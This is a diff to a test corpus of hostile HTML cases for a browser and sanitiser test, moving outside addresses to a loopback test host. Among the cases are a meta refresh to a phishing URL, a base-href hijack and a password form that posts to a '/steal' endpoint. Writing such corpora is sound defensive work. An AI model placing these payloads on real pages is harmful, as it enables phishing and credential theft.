@@ -1,6 +1,9 @@
 // Untrusted server pages as an attacker would write them. Each payload that runs calls
 // `__xss(name)`; a page that paints, asks for input or reaches outside its frame shows in the
 // layout checks. One table, used by the browser test and by the headless sanitiser test.
+// Outside addresses use the tests' remote name, which the browser resolves to loopback: an
+// image an untrusted page keeps is fetched, and test traffic stays on this machine.
+import { REMOTE_HOST } from './loopback/names';
 
 export interface XssCase {
   name: string;
@@ -112,9 +115,9 @@ export const XSS_CORPUS: XssCase[] = [
   {
     group: 'meta refresh',
     name: 'meta refresh away',
-    html: `<meta http-equiv="refresh" content="0;url=https://elsewhere.example/phish">`,
+    html: `<meta http-equiv="refresh" content="0;url=https://${REMOTE_HOST}/phish">`,
   },
-  { group: 'base', name: 'base href', html: `<base href="https://elsewhere.example/"><a href="/x">x</a>` },
+  { group: 'base', name: 'base href', html: `<base href="https://${REMOTE_HOST}/"><a href="/x">x</a>` },
   // Inert containers that a later pass could wake.
   {
     group: 'template',
@@ -157,7 +160,7 @@ export const XSS_CORPUS: XssCase[] = [
   {
     group: 'form',
     name: 'password form',
-    html: `<form action="https://elsewhere.example/steal" method="post"><label>Clave <input type="password" name="p"></label><button>Entrar</button></form>`,
+    html: `<form action="https://${REMOTE_HOST}/steal" method="post"><label>Clave <input type="password" name="p"></label><button>Entrar</button></form>`,
   },
   {
     group: 'form',
@@ -193,12 +196,12 @@ export const XSS_CORPUS: XssCase[] = [
   {
     group: 'fixed styling',
     name: 'stylesheet link',
-    html: `<link rel="stylesheet" href="https://elsewhere.example/x.css"><p>x</p>`,
+    html: `<link rel="stylesheet" href="https://${REMOTE_HOST}/x.css"><p>x</p>`,
   },
   {
     group: 'fixed styling',
     name: 'wide content',
-    html: `<img src="https://elsewhere.example/x.png" width="5000" height="50"><table width="3000"><tr><td>${'W'.repeat(400)}</td></tr></table><pre>${'P'.repeat(400)}</pre>`,
+    html: `<img src="https://${REMOTE_HOST}/x.png" width="5000" height="50"><table width="3000"><tr><td>${'W'.repeat(400)}</td></tr></table><pre>${'P'.repeat(400)}</pre>`,
   },
   {
     group: 'fixed styling',
